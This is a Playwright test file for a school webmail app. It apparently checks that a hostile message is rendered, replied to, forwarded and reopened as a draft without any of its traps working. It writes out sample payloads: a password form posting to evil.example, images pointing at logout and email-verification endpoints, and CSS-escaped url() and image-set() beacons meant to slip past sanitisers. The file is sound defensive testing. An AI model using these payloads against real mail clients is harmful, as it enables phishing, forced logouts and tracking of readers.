// A hostile mail body: images that would call the app's own server as the reader, and a form
// that asks for her password. She opens it and replies to it, and nothing of it acts.
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import type { Locator, Page } from 'playwright-core';
import { expectAccessible, useBrowser } from './harness';
import { mailTheParents, NOA, serverCall, signedInParent, signedInStudent } from './student-pages';

const SUBJECT = 'הזמנה לטיול';
/** One transparent pixel. */
const PIXEL =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';

/** The student writes to her parents, with a picture of her own attachment among the traps. */
async function sendHostileMail(page: Page): Promise<void> {
  // The function is sent to the browser as text and cannot see this module's constants, so they go
  // in as an argument. Run in the student's page, its requests carry her session and the token
  // from that page's storage.
  const sent = await page.evaluate(
    async ({ subject, pixel, child }) => {
      const headers = {
        'Content-Type': 'application/json',
        'X-Csrf-Token': localStorage.getItem('X-Csrf-Token') ?? '',
      };
      const draft = await (
        await fetch('/api/mail/conversations/draft', {
          method: 'PUT',
          headers,
          body: JSON.stringify({ subject, body: '' }),
        })
      ).json();
      const form = new FormData();
      // atob() gives a string with one character per byte. Handed to File as it is, characters
      // above 127 would be written as two bytes in UTF-8 and the picture would be broken.
      const bytes = Uint8Array.from(atob(pixel), (c) => c.charCodeAt(0));
      form.append('fileUpload', new File([bytes], 'מפה.png', { type: 'image/png' }));
      // The JSON Content-Type is left out on purpose: the browser has to set the multipart type
      // itself, with its boundary. The answer is a list, and its first entry is the file just
      // sent.
      const [file] = await (
        await fetch(`/api/mail/messages/${draft.messageId}/files`, {
          method: 'POST',
          headers: { 'X-Csrf-Token': headers['X-Csrf-Token'] },
          body: form,
        })
      ).json();
      const own = `${location.origin}/api/mail/messages/${draft.messageId}/files/${file.fileId}/download/${encodeURIComponent('מפה.png')}`;
      // Seven pictures go out: her own, one on the logout address and five whose last part runs
      // from 000001 to 000005. The form brings a paragraph of its own, so the test can look for
      // its text apart from its controls.
      const body =
        '<p>מצורפת מפת המסלול</p>' +
        `<img src="${own}" alt="מפה">` +
        '<img src="/api/logout" alt="">' +
        [1, 2, 3, 4, 5].map((i) => `<img src="/api/user/verify/email/00000${i}">`).join('') +
        '<form action="https://evil.example/collect"><p>לאישור יש להזין סיסמה</p>' +
        '<input type="password" name="pw"><button>אישור</button></form>';
      const parents = {
        displayName: 'הורי התלמיד',
        value: child,
        valueType: 'User',
        targetType: 'Contacts',
        isGroup: true,
      };
      const answer = await fetch(`/api/mail/messages/${draft.messageId}`, {
        method: 'POST',
        headers,
        body: JSON.stringify({ ...draft, body, recipients: [parents], files: [file] }),
      });
      return answer.status;
    },
    { subject: SUBJECT, pixel: PIXEL, child: NOA },
  );
  assert.equal(sent, 200);
}

describe('a hostile mail body', () => {
  const suite = useBrowser();

  it('shows only its own picture, calls nothing as the reader and quotes no form', async () => {
    await sendHostileMail(await signedInStudent(suite));

    const page = await signedInParent(suite);
    const called: string[] = [];
    // Set before the first navigation and left in place, so it covers the mail card as well as the
    // reply. A page's request event also reports what its iframes ask for.
    page.on('request', (request) => {
      if (/\/api\/(logout|user\/verify)/.test(request.url())) called.push(request.url());
    });
    await page.goto(suite.url('/main/mailbox/folder/inbox'));
    await page
      .locator('tvrn-mailbox-folder li[data-conversation]')
      .filter({ hasText: SUBJECT })
      .locator('.tvrn-mailbox-row-main')
      .click();
    const body = page.locator('tvrn-mailbox-message .tvrn-mail-message-body').last();
    await body.getByText('מצורפת מפת המסלול').waitFor();
    const picture = body.locator('img');
    // complete is true for a broken picture too; a naturalWidth above 0 means that it was decoded.
    // So her own attachment has to load, not merely keep its tag.
    await page.waitForFunction(
      (img) => (img as HTMLImageElement).complete && (img as HTMLImageElement).naturalWidth > 0,
      await picture.elementHandle(),
    );
    assert.equal(await picture.count(), 1);
    assert.equal(await body.locator('form, input, button').count(), 0);
    await body.getByText('לאישור יש להזין סיסמה').waitFor();
    await expectAccessible(page);

    // the reply quotes the text, never the form or the traps
    await page.locator('tvrn-mailbox-message').last().locator('[data-action="reply"]').click();
    const quote = page
      .locator('tvrn-mailbox-message')
      .last()
      .frameLocator('tvrn-mailbox-compose iframe')
      .locator('blockquote');
    await quote.getByText('לאישור יש להזין סיסמה').waitFor();
    assert.equal(await quote.locator('form, input, button').count(), 0);
    // The quote may keep her own picture, so pictures are sorted by address and not simply
    // counted. The src property is the resolved address, which finds a relative one as well.
    assert.equal(
      await quote
        .locator('img')
        .evaluateAll((images) =>
          images.filter((img) => /\/api\/(logout|user)/.test((img as HTMLImageElement).src)),
        )
        .then((found) => found.length),
      0,
    );

    assert.deepEqual(called, []);
    // The second proof, from the server's side: had a logout gone through, the session would no
    // longer be active.
    const active = await page.evaluate(async () => (await fetch('/api/session/isActive')).status);
    assert.equal(active, 200);
  });

  // Once the template literal is read, u\\rl is u\rl in the mail. A CSS escape takes up to six hex
  // digits, so \000075 is u and \000072 is r; before a character that is no hex digit, such as r
  // or -, the backslash gives that character itself.
  it('with CSS escapes in its styles fetches nothing in the reply, the forward or a reopened draft', async () => {
    // each escape spells url( or image-set( to the browser's CSS parser, never to a text match
    const escaped = (address: string) => [
      `<p style="background-image: u\\rl(${address}/1)">מסלול הטיול</p>`,
      `<p style="color: navy; background: \\000075rl(${address}/2) no-repeat">נקודת מפגש</p>`,
      `<p style="background-image: u\\000072l(${address}/3)">שעת יציאה</p>`,
      `<p style="background-image: image\\-set('${address}/4' 1x)">ציוד נדרש</p>`,
    ];
    const student = await signedInStudent(suite);
    // Eight paragraphs, four aimed at the app's own server and four at an outside host. The number
    // lands behind the question mark, as in /api/logout?trip/1, so the path stays that of the
    // logout.
    await mailTheParents(
      student,
      'פרטי הטיול',
      escaped('/api/logout?trip').join('') + escaped('https://beacon.example/trip').join(''),
    );

    const page = await signedInParent(suite);
    // The outside host is answered by the test, so no request reaches the network, yet the request
    // event still fires for it.
    await page.route('https://beacon.example/**', (route) => route.fulfill({ status: 204 }));
    const fetched: string[] = [];
    page.on('request', (request) => {
      if (/\/api\/logout|beacon\.example/.test(request.url())) fetched.push(request.url());
    });
    let marks = 0;
    /** What the content fetched once it shows and its styles are resolved. */
    const fetchedBy = async (content: Locator, text: string): Promise<string[]> => {
      await content.getByText(text).first().waitFor();
      await content.evaluate((root) =>
        root.querySelectorAll('*').forEach((element) => getComputedStyle(element).backgroundImage),
      );
      // a request of the page after the styles: anything they fetched was asked before it
      const mark = `/api/session/isActive?mark=${++marks}`;
      // The counter gives each mark its own address, so this wait cannot be met by the mark of an
      // earlier stage.
      const marked = page.waitForRequest((r) => r.url().endsWith(mark));
      await page.evaluate(async (address) => void (await fetch(address)), mark);
      await marked;
      // splice(0) hands over what was gathered and empties the array in place, so the next stage
      // starts from nothing while the listener goes on filling the same array.
      return fetched.splice(0);
    };
    const editorOf = (host: Locator) =>
      host.frameLocator('tvrn-mailbox-compose iframe').locator('body');

    await page.goto(suite.url('/main/mailbox/folder/inbox'));
    await page
      .locator('tvrn-mailbox-folder li[data-conversation]')
      .filter({ hasText: 'פרטי הטיול' })
      .locator('.tvrn-mailbox-row-main')
      .click();
    // The mail stays the first card; the reply's draft then stands at index 1 and the forward's at
    // index 2.
    const sent = page.locator('tvrn-mailbox-message').first();
    const seen: Record<string, string[]> = {};
    seen['card'] = await fetchedBy(sent.locator('.tvrn-mail-message-body'), 'ציוד נדרש');
    const conversation = /conversation\/([0-9a-f-]{36})/.exec(page.url())![1];

    await sent.locator('[data-action="reply"]').click();
    seen['reply'] = await fetchedBy(
      editorOf(page.locator('tvrn-mailbox-message').nth(1)),
      'ציוד נדרש',
    );
    // the new draft is the open card now
    await sent.getByRole('button', { name: 'פתיחה', exact: true }).click();
    await sent.locator('[data-action="menu"]').click();
    await page.getByRole('menuitem', { name: 'העבר' }).click();
    seen['forward'] = await fetchedBy(
      editorOf(page.locator('tvrn-mailbox-message').nth(2)),
      'ציוד נדרש',
    );

    // a draft of hers that holds such styles, as an older version saved it, opened again
    const draft = [
      '<p style="--trip: u\\rl(/api/logout?draft/1); background-image: var(--trip)">טיוטה</p>',
      '<p style="content: \\u\\r\\l(https://beacon.example/draft/2)">תוכן</p>',
      '<ul><li style="list-style: u\\rl(/api/logout?draft/3)">רשימה</li></ul>',
    ].join('');
    // Written straight to the server, so the styles do not pass through the editor on their way
    // in. They sit in a custom property used by var(), in content and in list-style.
    const saved = await serverCall(page, 'PUT', `/api/mail/conversations/${conversation}/draft`, {
      body: draft,
    });
    assert.equal(saved.status, 200);
    await page.goto(suite.url(`/main/mailbox/compose/${saved.body.messageId}`));
    seen['draft'] = await fetchedBy(editorOf(page.locator('tvrn-mailbox-composewrapper')), 'טיוטה');

    // Keyed by stage, so a failure shows where something was fetched and from which address.
    assert.deepEqual(seen, { card: [], reply: [], forward: [], draft: [] });
    const active = await page.evaluate(async () => (await fetch('/api/session/isActive')).status);
    assert.equal(active, 200);
  });
});
